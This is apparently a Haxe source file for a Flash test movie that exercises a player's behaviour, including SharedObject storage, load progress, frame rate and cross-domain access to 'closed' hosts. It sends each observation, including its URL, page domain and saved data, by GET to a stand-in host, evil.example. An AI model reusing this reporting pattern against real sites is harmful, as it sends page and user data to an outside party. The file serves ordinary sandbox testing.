// A movie that tells a test what it sees, by GET requests to
// http://evil.example/report?<what>=<value>. What it does depends on its own
// file name: child.swf does nothing; so.swf reads, reports and saves a
// SharedObject; stream.swf loads slow.swf and reports its first progress and
// its end; busy.swf draws 1500 circles a frame, as fast as it may, and reports
// its frame rate; xdomain.swf reads data from three other hosts (open.example,
// closed.example, other.example) and loads an image and a movie from
// closed.example, reporting each outcome; any other name reports its own
// address and its page's domain, loads child.swf beside itself and reports
// the child's address, sends a POST, loads an empty answer and a missing one,
// and plays test.flv (resolved against its own address).

import flash.Lib;
import flash.display.Loader;
import flash.display.Sprite;
import flash.events.Event;
import flash.events.IOErrorEvent;
import flash.events.SecurityErrorEvent;
import flash.net.NetConnection;
import flash.net.NetStream;
import flash.net.SharedObject;
import flash.net.URLLoader;
import flash.net.URLRequest;
import flash.net.URLRequestMethod;

class Probe extends Sprite {
    static function main() {
        Lib.current.addChild(new Probe());
    }

    function new() {
        super();
        var url = Lib.current.loaderInfo.url;
        var name = url.substr(url.lastIndexOf("/") + 1);
        if (name == "child.swf") {
            return;
        } else if (name == "so.swf") {
            var so = SharedObject.getLocal("save");
            var before:Dynamic = so.data.saved;
            var host = url.split("/")[2];
            so.data.saved = host;
            so.flush();
            report("so", host + ":" + (before == null ? "none" : before));
        } else if (name == "stream.swf") {
            // Loads the movie slow.swf beside itself, reporting its first
            // progress (before its end) and its end.
            var loader = new Loader();
            var told = false;
            loader.contentLoaderInfo.addEventListener(flash.events.ProgressEvent.PROGRESS,
                function(e:flash.events.ProgressEvent) {
                    if (told || e.bytesLoaded == 0 || e.bytesLoaded == e.bytesTotal) return;
                    told = true;
                    report("progress", Std.string(e.bytesLoaded));
                });
            loader.contentLoaderInfo.addEventListener(Event.COMPLETE,
                function(_) report("loaded", Std.string(loader.contentLoaderInfo.bytesLoaded)));
            loader.load(new URLRequest("slow.swf"));
        } else if (name == "busy.swf") {
            // As fast as it may: 1500 translucent circles drawn anew each frame;
            // after five seconds it reports how many frames it made.
            Lib.current.stage.frameRate = 120;
            var canvas = new Sprite();
            Lib.current.addChild(canvas);
            var frames = 0;
            var start = -1.0;
            var done = false;
            Lib.current.addEventListener(Event.ENTER_FRAME, function(_) {
                if (done) return;
                var now = haxe.Timer.stamp();
                if (start < 0) start = now;
                var g = canvas.graphics;
                g.clear();
                for (i in 0...1500) {
                    g.beginFill(Std.int(Math.random() * 0xFFFFFF), 0.7);
                    g.drawCircle(Math.random() * 400, Math.random() * 300, 5 + Math.random() * 25);
                    g.endFill();
                }
                frames++;
                if (now - start >= 5) {
                    done = true;
                    report("fps", Std.string(Math.round(frames / (now - start) * 10) / 10));
                }
            });
        } else if (name == "xdomain.swf") {
            for (host in ["open", "closed", "other"])
                fetch(new URLRequest("http://" + host + ".example/data.txt"), host);
            show("http://closed.example/pic.png", "image");
            show("http://closed.example/child.swf", "movie");
        } else {
            report("root", url);
            // pageDomain came with Flash Player 11; Ruffle gives it to every movie.
            report("page", Std.string(Reflect.field(flash.system.Security, "pageDomain")));
            var loader = new Loader();
            loader.contentLoaderInfo.addEventListener(Event.COMPLETE,
                function(_) report("child", loader.contentLoaderInfo.url));
            loader.load(new URLRequest("child.swf"));
            var post = new URLRequest("http://data.example/echo");
            post.method = URLRequestMethod.POST;
            post.contentType = "application/x-www-form-urlencoded";
            post.data = "a=1&b=two";
            fetch(post, "post");
            fetch(new URLRequest("http://data.example/empty"), "empty");
            fetch(new URLRequest("http://data.example/missing"), "missing");
            var connection = new NetConnection();
            connection.connect(null);
            new NetStream(connection).play("test.flv");
        }
    }

    static function fetch(request:URLRequest, what:String) {
        var loader = new URLLoader();
        loader.addEventListener(Event.COMPLETE, function(_) report(what, "complete:" + loader.data));
        loader.addEventListener(IOErrorEvent.IO_ERROR, function(_) report(what, "ioerror"));
        loader.addEventListener(SecurityErrorEvent.SECURITY_ERROR, function(_) report(what, "securityerror"));
        loader.load(request);
    }

    static function show(url:String, what:String) {
        var loader = new Loader();
        loader.contentLoaderInfo.addEventListener(Event.INIT,
            function(_) report(what, "shown:" + loader.contentLoaderInfo.width + "x" + loader.contentLoaderInfo.height));
        loader.contentLoaderInfo.addEventListener(IOErrorEvent.IO_ERROR, function(_) report(what, "ioerror"));
        loader.load(new URLRequest(url));
    }

    static function report(what:String, value:String) {
        new URLLoader().load(new URLRequest("http://evil.example/report?" + what + "=" + StringTools.urlEncode(value)));
    }
}
